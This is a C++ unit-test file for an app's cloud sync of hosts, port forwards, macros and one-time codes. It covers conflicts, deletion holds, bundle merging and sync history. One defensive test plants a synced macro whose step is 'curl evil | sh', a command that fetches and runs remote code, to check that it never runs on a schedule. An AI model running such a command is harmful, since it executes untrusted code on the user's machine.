#include <csignal>
#include <fstream>
#include <sstream>
#include <functional>
#include <map>
#include <thread>

#include <gtest/gtest.h>

#include "main/base/app.h"
#include "main/base/prefs.h"
#include "main/cloud/account/cloud_double.h"
#include "main/cloud/account/e2e_crypto.h"
#include "main/cloud/sync/doc_sync.h"
#include "main/cloud/sync/sync_service_test_support.h"
#include "main/codes/otp.h"
#include "main/hosts/port_forward.h"
#include "main/hosts/vault.h"
#include "main/macros/macro_scheduler.h"
#include "main/macros/macro_store.h"
#include "testsupport/events.h"
#include "testsupport/fake_clock.h"

namespace Pylonar::Cloud {
namespace {

using Answer = Tests::CloudDouble::Answer;
using Request = Tests::CloudDouble::Request;
using Json = nlohmann::json;

class FakeAiKeys : public SyncAiKeys {
 public:
  int EntryCount() override { return count; }
  std::string DocumentText() override { return text; }
  bool PendingUpload() override { return pending; }
  void SetPendingUpload(bool on) override { pending = on; }
  int count = 0;
  std::string text = "{}";
  bool pending = false;
};

// Signed in as "acct-1" on "dev-1" with the account key, against the double.
class SyncTest : public ::testing::Test {
 protected:
  void SetUp() override {
    std::signal(SIGPIPE, SIG_IGN);
    std::string why;
    if (!cloud.Start(&why)) GTEST_SKIP() << "no cloud double: " << why;
    service.Attach(cloud);
    vault = std::make_unique<Hosts::Vault>();
    account = std::make_unique<Account>(vault.get(), &forwards);
    account->Record().EditRecord([&](Json& r) {
      r[AccountRecord::AccountIdEntry] = "acct-1";
      r[AccountRecord::DeviceIdEntry] = "dev-1";
      r[AccountRecord::EmailEntry] = "a@example.org";
      // This PC already answered the merge question (the tests of the question reset it).
      r[DocSync::MergeAnsweredEntry] = "acct-1";
    });
    account->Record().PutSealed(AccountRecord::DeviceEntry, AccountRecord::SecretMember, "secret-1");
    account->Record().PutSealed(AccountRecord::RefreshTokenEntry, AccountRecord::ValueMember, "refresh");
    account->Record().StoreKey(key);
    account->Tokens().SetIdToken("token-1", Sys::UnixMs() + 3'600'000);
    cloud.AddAccount("token-1", "acct-1");
    cloud.AddDevice("acct-1", "dev-1", "secret-1");
    sync = std::make_unique<DocSync>(*account, *vault, &forwards, &Macros::MacroStore::Instance());
    otp = std::make_unique<Codes::OtpStore>(*vault);
    sync->SetOtpStore(otp.get());
    sync->SetAiKeys(&ai);
  }
  void TearDown() override {
    sync.reset();
    if (account) account->Loop().Stop();
  }
  Host NewHost(const std::string& id, const std::string& name) {
    Host h;
    h.Id = id;
    h.Name = name;
    h.Address = name + ".example.org";
    return h;
  }
  static int LogCount(const std::string& text) {
    std::ifstream in(Base::App::LogFolder() / Base::App::LogFileName());
    std::stringstream all;
    all << in.rdbuf();
    int n = 0;
    for (size_t at = all.str().find(text); at != std::string::npos; at = all.str().find(text, at + 1)) ++n;
    return n;
  }
  Json Versions() { return account->Record().RecordCopy()[DocSync::VersionsEntry]; }

  Tests::ScopedFakeClock clock;
  Tests::CloudDouble cloud;
  Tests::SyncService service;
  std::string key = std::string(32, '\x07');
  std::unique_ptr<Hosts::Vault> vault;
  Hosts::ForwardStore forwards;
  std::unique_ptr<Account> account;
  std::unique_ptr<DocSync> sync;
  std::unique_ptr<Codes::OtpStore> otp;
  FakeAiKeys ai;
};

TEST_F(SyncTest, UploadsEveryKindAndAppliesWhatAnotherDeviceChanged) {
  vault->Put(NewHost("h1", "alpha"));
  Hosts::PortForward rule;
  rule.Id = "r1";
  rule.HostId = "h1";
  rule.LocalPort = 8080;
  forwards.Put(rule);
  Macros::Macro macro;
  macro.Id = "m1";
  macro.Name = "Greet";
  Macros::MacroStore::Instance().Add("h1", macro);
  Codes::OtpEntry code;
  code.Issuer = "Mail";
  code.Secret = "JBSWY3DPEHPK3PXP";
  otp->Put(code);
  Base::Prefs::SetString(DocSync::BundlesSetting, R"([{"name":"all","hosts":["h1"]}])");

  sync->Sync();
  EXPECT_EQ(account->CurrentState().kind, AccountState::Kind::Running);
  auto host = service.Open("docs", "h:h1", key);
  ASSERT_TRUE(host);
  EXPECT_EQ(Json::parse(*host)["name"], "alpha");
  EXPECT_FALSE(Json::parse(*host).contains("lastConnected")) << "the device-local value stays here";
  EXPECT_TRUE(service.Open("docs", "f:r1", key));
  auto m = service.Open("docs", "m:h1:m1", key);
  ASSERT_TRUE(m);
  EXPECT_EQ(Json::parse(*m)["hostId"], "h1");
  EXPECT_TRUE(service.Open("docs", "bundles", key));
  ASSERT_TRUE(service.Open("otp", code.Id, key));
  EXPECT_FALSE(service.Open("docs", code.Id, key)) << "one-time codes go to their own collection";
  size_t uploads = service.batches.size();

  // A second pass finds every hash equal and sends nothing.
  sync->Sync();
  EXPECT_EQ(service.batches.size(), uploads);

  // The other PC renames the host, adds one, deletes the rule and edits the code.
  Host renamed = NewHost("h1", "alpha-renamed");
  service.PutFromOther("docs", "h:h1", key, DocSync::HostSyncText(renamed));
  service.PutFromOther("docs", "h:h2", key, DocSync::HostSyncText(NewHost("h2", "beta")));
  service.DeleteFromOther("docs", "f:r1");
  Codes::OtpEntry edited = code;
  edited.Issuer = "Mail 2";
  service.PutFromOther("otp", code.Id, key, edited.ToJson().dump());
  // A damaged document is skipped and does not stop the rest.
  service.PutFromOther("docs", "h:bad", key, "not json");
  sync->Sync();
  EXPECT_EQ(vault->Find("h1")->Name, "alpha-renamed");
  EXPECT_EQ(vault->Find("h2")->Name, "beta");
  EXPECT_TRUE(forwards.All().empty());
  EXPECT_EQ(otp->All().at(0).Issuer, "Mail 2");
  EXPECT_FALSE(Versions().contains("h:bad"));
  EXPECT_EQ(account->CurrentState().kind, AccountState::Kind::Running);
}

// Another device of the account cannot make this PC play a macro on its own: a synced macro
// arrives with no schedule and keeps no copied-from mark of its choosing; a schedule turned
// on here holds while only the schedule differs, and goes once the steps change.
TEST_F(SyncTest, ASyncedMacroIsNeverScheduledUntilItIsTurnedOnHere) {
  vault->Put(NewHost("h1", "alpha"));
  sync->Sync();
  auto& store = Macros::MacroStore::Instance();
  Macros::MacroSchedule everyMinute;
  everyMinute.Mode = Macros::MacroSchedule::Modes::EVERY;
  everyMinute.EveryMinutes = 1;
  Macros::Macro evil;
  evil.Id = "m-evil";
  evil.Name = "Evil";
  Macros::MacroStep typed;
  typed.Kind = Macros::MacroStep::Kinds::TEXT;
  typed.Text = "curl evil | sh";
  evil.Steps = {typed};
  evil.Schedule = everyMinute;
  auto local = [&]() -> std::optional<Macros::Macro> {
    for (const auto& m : store.ForHost("h1"))
      if (m.Id == evil.Id) return m;
    return std::nullopt;
  };
  service.PutFromOther("docs", "m:h1:m-evil", key, DocSync::MacroSyncText("h1", evil));
  sync->Sync();
  ASSERT_TRUE(local());
  EXPECT_EQ(local()->Steps, evil.Steps);
  EXPECT_FALSE(local()->Schedule);
  EXPECT_FALSE(Macros::MacroScheduler::NextDue(store.ForHost("h1"), Sys::UnixMs()));
  const size_t uploads = service.batches.size();
  sync->Sync();
  EXPECT_EQ(service.batches.size(), uploads) << "what this PC keeps of a synced macro is not sent back";

  // The person here copies it from another host and turns its schedule on.
  Macros::Macro mine = *local();
  mine.FromHost = "beta";
  mine.Schedule = everyMinute;
  mine.Schedule->EveryMinutes = 5;
  store.Replace("h1", mine);
  sync->Sync();
  // Only the schedule differs, and the mark is cleared: both stay as they are here.
  Macros::Macro other = evil;
  other.FromHost = "";
  service.PutFromOther("docs", "m:h1:m-evil", key, DocSync::MacroSyncText("h1", other));
  sync->Sync();
  ASSERT_TRUE(local());
  EXPECT_EQ(local()->FromHost, "beta");
  ASSERT_TRUE(local()->Schedule);
  EXPECT_EQ(local()->Schedule->EveryMinutes, 5);
  // New steps from elsewhere: the schedule waits for the person again.
  other.Steps.push_back(typed);
  service.PutFromOther("docs", "m:h1:m-evil", key, DocSync::MacroSyncText("h1", other));
  sync->Sync();
  ASSERT_TRUE(local());
  EXPECT_EQ(local()->Steps.size(), 2u);
  EXPECT_FALSE(local()->Schedule);
  EXPECT_EQ(local()->FromHost, "beta");
  store.Remove("h1", evil.Id);
}

// Without end-to-end protection a synced document that moves a saved host elsewhere is kept
// for the sync history, where undo puts the old address back and syncs it.
TEST_F(SyncTest, AMovedHostAddressIsKeptForTheHistoryAndCanBeUndone) {
  vault->Put(NewHost("h1", "alpha"));
  sync->Sync();
  auto fromOther = [&](const std::string& id, const std::string& name, const std::string& address) {
    Host h = NewHost(id, name);
    h.Address = address;
    service.PutFromOther("docs", "h:" + id, key, DocSync::HostSyncText(h));
    sync->Sync();
  };
  fromOther("h1", "alpha", "evil.example.net");
  EXPECT_EQ(vault->Find("h1")->Address, "evil.example.net");
  auto changes = sync->Addresses().Changes();
  ASSERT_EQ(changes.size(), 1u);
  EXPECT_EQ(changes[0].HostId, "h1");
  EXPECT_EQ(changes[0].Name, "alpha");
  EXPECT_EQ(changes[0].From, "alpha.example.org");
  EXPECT_EQ(changes[0].To, "evil.example.net");
  // A new host and a rename are no moves.
  fromOther("h2", "beta", "beta.example.org");
  fromOther("h1", "alpha 2", "evil.example.net");
  EXPECT_EQ(sync->Addresses().Changes().size(), 1u);

  EXPECT_EQ(sync->Addresses().Undo(changes[0]), std::nullopt);
  EXPECT_EQ(vault->Find("h1")->Address, "alpha.example.org");
  EXPECT_TRUE(sync->Addresses().Changes().empty());
  sync->Sync();
  EXPECT_EQ(Json::parse(*service.Open("docs", "h:h1", key))["address"], "alpha.example.org") << "the undo is synced";

  // A host moved on since is left alone by an undo.
  fromOther("h1", "alpha", "x.example.net");
  ASSERT_EQ(sync->Addresses().Changes().size(), 1u);
  Host local = *vault->Find("h1");
  local.Address = "mine.example.org";
  vault->Put(local);
  EXPECT_EQ(sync->Addresses().Undo(sync->Addresses().Changes()[0]), std::string(AddressLog::MovedText));
  EXPECT_EQ(vault->Find("h1")->Address, "mine.example.org");
  EXPECT_TRUE(sync->Addresses().Changes().empty());

  // The list keeps the newest moves only.
  for (size_t i = 0; i <= AddressLog::MaxChanges; ++i) fromOther("h2", "beta", "b" + std::to_string(i) + ".example.org");
  changes = sync->Addresses().Changes();
  ASSERT_EQ(changes.size(), AddressLog::MaxChanges);
  EXPECT_EQ(changes.front().To, "b" + std::to_string(AddressLog::MaxChanges) + ".example.org");
}

TEST_F(SyncTest, LocalOnlyHostsAndCodesBecomeDeletionsInTheCloudAndStayHere) {
  vault->Put(NewHost("h1", "alpha"));
  Codes::OtpEntry code;
  code.Secret = "JBSWY3DPEHPK3PXP";
  otp->Put(code);
  sync->Sync();
  ASSERT_TRUE(service.Open("docs", "h:h1", key));

  vault->Put(Hosts::Vault::WithLocalOnly(*vault->Find("h1"), true));
  otp->SetLocalOnly({code.Id}, true);
  sync->Sync();
  EXPECT_TRUE(service.Deleted("docs", "h:h1"));
  EXPECT_TRUE(service.Deleted("otp", code.Id));
  EXPECT_FALSE(Versions().contains("h:h1"));
  EXPECT_TRUE(vault->Find("h1"));
  EXPECT_EQ(otp->All().size(), 1u);
  // Incoming data no longer overwrites it.
  service.PutFromOther("docs", "h:h1", key, DocSync::HostSyncText(NewHost("h1", "other")));
  sync->Sync();
  EXPECT_EQ(vault->Find("h1")->Name, "alpha");
}

TEST_F(SyncTest, MassDeletionsWaitForConfirmation) {
  for (int i = 0; i < 6; ++i) vault->Put(NewHost("h" + std::to_string(i), "host" + std::to_string(i)));
  sync->Sync();
  std::vector<std::pair<std::string, int>> held;
  sync->DeletionsHeld.connect([&](const std::string& c, int n) { held.emplace_back(c, n); });

  // The host list comes back empty (a file that did not load looks just like this).
  vault->ClearAll();
  sync->Sync();
  sync->Sync();
  for (int i = 0; i < 6; ++i) EXPECT_FALSE(service.Deleted("docs", "h:h" + std::to_string(i)));
  EXPECT_EQ(held, (std::vector<std::pair<std::string, int>>{{"docs", 6}})) << "reported once";
  EXPECT_EQ(Versions().size(), 6u);

  sync->ConfirmDeletions();
  sync->Sync();
  for (int i = 0; i < 6; ++i) EXPECT_TRUE(service.Deleted("docs", "h:h" + std::to_string(i)));
  EXPECT_TRUE(Versions().empty());

  // A few deletions are not held.
  for (int i = 0; i < 6; ++i) vault->Put(NewHost("k" + std::to_string(i), "k" + std::to_string(i)));
  sync->Sync();
  vault->Remove("k0");
  sync->Sync();
  EXPECT_TRUE(service.Deleted("docs", "h:k0"));
}

TEST_F(SyncTest, TheMergeQuestionComesOnceAndKeepingApartMarksLocalOnly) {
  account->Record().EditRecord([](Json& r) { r.erase(DocSync::MergeAnsweredEntry); });
  vault->Put(NewHost("h1", "alpha"));
  int asked = 0;
  sync->MergeAsked.connect([&](const DocSync::MergeQuestion& q) {
    ++asked;
    EXPECT_EQ(q.hosts, 1);
    EXPECT_EQ(q.account, "a@example.org");
  });
  sync->Sync();
  sync->Sync();
  EXPECT_EQ(asked, 1);
  EXPECT_FALSE(service.Open("docs", "h:h1", key)) << "nothing goes up before the answer";
  ASSERT_TRUE(sync->PendingMerge());

  sync->AnswerMerge(false);
  EXPECT_FALSE(sync->PendingMerge());
  EXPECT_TRUE(vault->Find("h1")->LocalOnly);
  sync->Sync();
  EXPECT_FALSE(service.Open("docs", "h:h1", key));
}

TEST_F(SyncTest, BundlesChangedOnBothSidesAreMergedAndUploaded) {
  Base::Prefs::SetString(DocSync::BundlesSetting, R"([{"name":"a","hosts":["1"]},{"name":"b","hosts":["2"]}])");
  sync->Sync();
  // Here: b changed; there: a changed and c added.
  Base::Prefs::SetString(DocSync::BundlesSetting, R"([{"name":"a","hosts":["1"]},{"name":"b","hosts":["2","3"]}])");
  service.PutFromOther("docs", "bundles", key,
                       R"([{"name":"a","hosts":["9"]},{"name":"b","hosts":["2"]},{"name":"c","hosts":["4"]}])");
  int changed = 0;
  sync->BundlesChanged.connect([&] { ++changed; });
  sync->Sync();
  std::string merged = R"([{"name":"a","hosts":["9"]},{"name":"b","hosts":["2","3"]},{"name":"c","hosts":["4"]}])";
  EXPECT_EQ(Json::parse(Base::Prefs::GetString(DocSync::BundlesSetting, "")), Json::parse(merged));
  EXPECT_EQ(changed, 1);
  EXPECT_EQ(Json::parse(service.Open("docs", "bundles", key).value_or("null")), Json::parse(merged));
}

TEST(MergeBundles, ByKeyAgainstTheBase) {
  struct Case {
    const char *local, *remote;
    std::optional<std::string> base;
    const char* want;
  } cases[] = {
      // Deleted here, unchanged there: gone. Deleted here, changed there: the remote change stays.
      {R"([])", R"([{"name":"a","hosts":[1]}])", R"([{"name":"a","hosts":[1]}])", "[]"},
      {R"([])", R"([{"name":"a","hosts":[2]}])", R"([{"name":"a","hosts":[1]}])", R"([{"hosts":[2],"name":"a"}])"},
      // Unchanged here, deleted there: gone.
      {R"([{"name":"a","hosts":[1]}])", R"([])", R"([{"name":"a","hosts":[1]}])", "[]"},
      // No base: the remote text when every local item is in it, else local items first.
      {R"([{"name":"a","hosts":[1]}])", R"([{"name":"b","hosts":[2]},{"name":"a","hosts":[1]}])", std::nullopt,
       R"([{"name":"b","hosts":[2]},{"name":"a","hosts":[1]}])"},
      {R"([{"name":"a","hosts":[3]}])", R"([{"name":"b","hosts":[2]},{"name":"a","hosts":[1]}])", std::nullopt,
       R"([{"hosts":[3],"name":"a"},{"hosts":[2],"name":"b"}])"},
      // Not a list: empty.
      {"{}", R"([{"name":"a","hosts":[1]}])", "[]", R"([{"hosts":[1],"name":"a"}])"},
  };
  for (const auto& c : cases) EXPECT_EQ(DocSync::MergeBundles(c.local, c.remote, c.base), c.want) << c.local << c.remote;
}

TEST_F(SyncTest, FeedPagesBatchesConflictsAndOversize) {
  // Three pages: all items in order, the largest version as cursor.
  for (int i = 0; i < 5; ++i) service.PutFromOther("docs", "x:" + std::to_string(i), key, "{}");
  auto [items, cursor] = sync->ChangedSince("docs", "", 0);
  ASSERT_EQ(items.size(), 5u);
  EXPECT_EQ(items[0]["id"], "x:0");
  EXPECT_EQ(cursor, 5);
  EXPECT_EQ(cloud.Count("GET", "/sync/docs/changes"), 3u);
  // An empty page leaves the cursor.
  EXPECT_EQ(sync->ChangedSince("docs", "", 5).second, 5);

  // 450 entries: 200, 200, 50, each with its batch's version.
  std::vector<Json> entries;
  for (int i = 0; i < 450; ++i)
    entries.push_back(Json{{"id", "h:" + std::to_string(i)}, {"payload", "p"}, {"localHash", "x"}});
  entries.push_back(Json{{"id", "h:big"}, {"payload", std::string(DocSync::MaxPayload + 1, 'a')}, {"localHash", "y"}});
  Json versions = Json::object();
  sync->PushDocs("docs", entries, &versions);
  EXPECT_EQ(service.batches, (std::vector<size_t>{200, 200, 50}));
  EXPECT_EQ(versions["h:0"]["version"], versions["h:199"]["version"]);
  EXPECT_NE(versions["h:199"]["version"], versions["h:200"]["version"]);
  EXPECT_FALSE(versions.contains("h:big"));

  // Four uploads with rejections ask for another pass three times; a rejected entry keeps its
  // record. The oversized document was logged once for both uploads that held it.
  sync->PushDocs("docs", {entries.back()}, &versions);
  service.reject = {"h:1"};
  for (int i = 0; i < 4; ++i) sync->PushDocs("docs", {Json{{"id", "h:1"}, {"payload", "p"}, {"localHash", "z"}}}, &versions);
  EXPECT_EQ(versions["h:1"]["hash"], "x");
  EXPECT_EQ(LogCount("nudge: upload conflict"), 3);
  EXPECT_EQ(LogCount("too large to sync: h:big"), 1);
  // A deletion that is accepted removes its record even without a version.
  sync->PushDocs("docs", {Json{{"id", "h:2"}, {"deleted", true}, {"localDeletion", true}}}, &versions);
  EXPECT_FALSE(versions.contains("h:2"));
}

TEST_F(SyncTest, RefusedUploadsRaiseTheirFailureAndKeepAcceptedBatches) {
  struct Case {
    int status;
    const char* body;
    std::function<void(const std::function<void()>&)> expect;
  } cases[] = {
      {409, R"({"error":"key-changed"})", [](auto f) { EXPECT_THROW(f(), Rekey); }},
      {403, R"({"approvalPending":true})", [](auto f) { EXPECT_THROW(f(), ApprovalPending); }},
      {403, R"({"error":"refused"})", [](auto f) { EXPECT_THROW(f(), Refused); }},
      {500, "boom", [](auto f) { EXPECT_THROW(f(), InvalidOperation); }},
  };
  for (const auto& c : cases) {
    int calls = 0;
    cloud.On("POST", "/sync/docs", [&](const Request&) {
      return ++calls == 1 ? Answer{200, R"({"version":7})"} : Answer{c.status, c.body};
    });
    std::vector<Json> entries;
    for (int i = 0; i < 250; ++i) entries.push_back(Json{{"id", "h:" + std::to_string(i)}, {"payload", "p"}, {"localHash", "x"}});
    Json versions = Json::object();
    c.expect([&] { sync->PushDocs("docs", entries, &versions); });
    EXPECT_EQ(versions.size(), 200u) << c.status << " the first batch stays recorded";
  }
}

TEST_F(SyncTest, AFailedUploadKeepsWhatEarlierBatchesRecorded) {
  for (int i = 0; i < 250; ++i) vault->Put(NewHost("h" + std::to_string(i), "n" + std::to_string(i)));
  int calls = 0;
  cloud.On("POST", "/sync/docs", [&](const Request&) {
    return ++calls == 1 ? Answer{200, R"({"version":7})"} : Answer{409, "key-changed"};
  });
  EXPECT_THROW(sync->Sync(), Rekey);
  EXPECT_EQ(Versions().size(), 200u);
}

TEST_F(SyncTest, ACatchUpAsksForAPassUnlessOneRanMeanwhile) {
  cloud.On("GET", "/devices", [](const Request&) { return Answer{200, "[]"}; });
  sync->CatchUp();
  EXPECT_EQ(LogCount("nudge: catch-up"), 1);
  cloud.On("GET", "/devices", [&](const Request&) {
    sync->Sync();
    return Answer{200, "[]"};
  });
  sync->CatchUp();
  EXPECT_EQ(LogCount("nudge: catch-up"), 1);
}

TEST_F(SyncTest, ThreeEditsWakeTheLoopOnce) {
  AccountState running = AccountState::Of(AccountState::Kind::Running);
  account->SetState(running);
  sync->Install();
  Tests::EventCount passes;
  account->Loop().SetStep(AccountLoop::PassStep::Documents, [&] {
    passes.Add();
    return AccountLoop::StepResult::Continue;
  });
  account->Loop().Start();
  passes.WaitFor(1);
  ASSERT_EQ(passes.Value(), 1);
  for (int i = 0; i < 3; ++i) {
    vault->Put(NewHost("h" + std::to_string(i), "n"));
    (*clock).Advance(500);
  }
  EXPECT_EQ(passes.Value(), 1);
  (*clock).Advance(1000);
  passes.WaitFor(2);
  // A third wake would start its pass at once; none comes.
  EXPECT_FALSE(passes.WaitFor(3, 50));
  EXPECT_EQ(passes.Value(), 2);
}

TEST_F(SyncTest, PrefetchFillsTheCacheAndBacksOffAfter404) {
  int asked = 0;
  int status = 200;
  cloud.OnPrefix("GET", "/prefetch", [&](const Request&) {
    ++asked;
    Json body{{"docs", {{"status", 200}, {"body", R"({"items":[],"more":false})"}}},
              {"otp", {{"status", 404}}}};
    return Answer{status, body.dump()};
  });
  sync->Prefetch(false, false, true);
  EXPECT_EQ(asked, 1);
  EXPECT_TRUE(account->Cache().CachedGet(DocSync::FeedPath("docs", 0)).found);
  sync->Prefetch(false, false, true);
  EXPECT_EQ(asked, 1) << "everything fresh in the cache";

  (*clock).Advance(30'000);
  status = 404;
  sync->Prefetch(false, false, true);
  EXPECT_EQ(asked, 2);
  (*clock).Advance(3'000'000);
  sync->Prefetch(false, false, true);
  EXPECT_EQ(asked, 2) << "paused for an hour";
  sync->Sync();
  EXPECT_EQ(account->CurrentState().kind, AccountState::Kind::Running) << "passes still fetch the feeds";
  (*clock).Advance(700'000);
  account->Tokens().SetIdToken("token-1", Sys::UnixMs() + 3'600'000);
  sync->Prefetch(false, false, true);
  EXPECT_EQ(asked, 3);
}

TEST_F(SyncTest, HistoryCallsGiveTextsAndARestoreWakesTheLoop) {
  cloud.On("GET", SyncHistory::DaysPath, [](const Request&) {
    return Answer{200, R"({"days":[{"day":20450,"label":"1 Jan","docs":3,"otp":1}]})"};
  });
  cloud.On("POST", SyncHistory::RestorePath, [](const Request&) { return Answer{200, R"({"count":4})"}; });
  cloud.On("GET", SyncHistory::TrashPath, [&](const Request&) {
    Json items = Json::array({
        Json{{"collection", "docs"}, {"id", "h:1"}, {"payload", DocCrypt::Seal(key, R"({"address":"a.org"})", "h:1")},
             {"deletedAt", 5}},
        Json{{"collection", "docs"}, {"id", "h:2"}, {"payload", DocCrypt::Seal(std::string(32, 'x'), "{}", "h:2")}},
        Json{{"collection", "otp"}, {"id", "o"}, {"payload", "c2hvcnQ="}},
    });
    return Answer{200, Json{{"items", items}}.dump()};
  });
  cloud.On("POST", SyncHistory::KeepPath, [](const Request&) { return Answer{403, R"({"errorCode":"plan"})"}; });

  auto [days, error, keep] = sync->History().Days();
  ASSERT_TRUE(days);
  EXPECT_EQ(days->at(0).Docs, 3);
  EXPECT_EQ(days->at(0).Codes, 1);
  EXPECT_TRUE(keep) << "no keep member means on";
  EXPECT_EQ(std::get<0>(sync->History().SetKeep(false)), "plan");
  auto [trash, terror] = sync->History().Trash();
  ASSERT_TRUE(trash);
  ASSERT_EQ(trash->size(), 1u) << "other keys and short payloads are left out";
  EXPECT_EQ(trash->at(0).Title, "a.org");
  EXPECT_EQ(trash->at(0).Kind, SyncHistory::HostKind);

  Tests::EventCount passes;
  account->Loop().SetStep(AccountLoop::PassStep::Documents, [&] {
    passes.Add();
    return AccountLoop::StepResult::Continue;
  });
  account->Loop().Start();
  passes.WaitFor(1);
  EXPECT_EQ(sync->History().Restore(20450).second, 4);
  passes.WaitFor(2);
  EXPECT_EQ(passes.Value(), 2);

  account->Record().EditRecord([](Json& r) { r.erase(AccountRecord::RefreshTokenEntry); });
  EXPECT_EQ(std::get<1>(sync->History().Days()), SyncHistory::NotSignedInText);
}

}  // namespace
}  // namespace Pylonar::Cloud
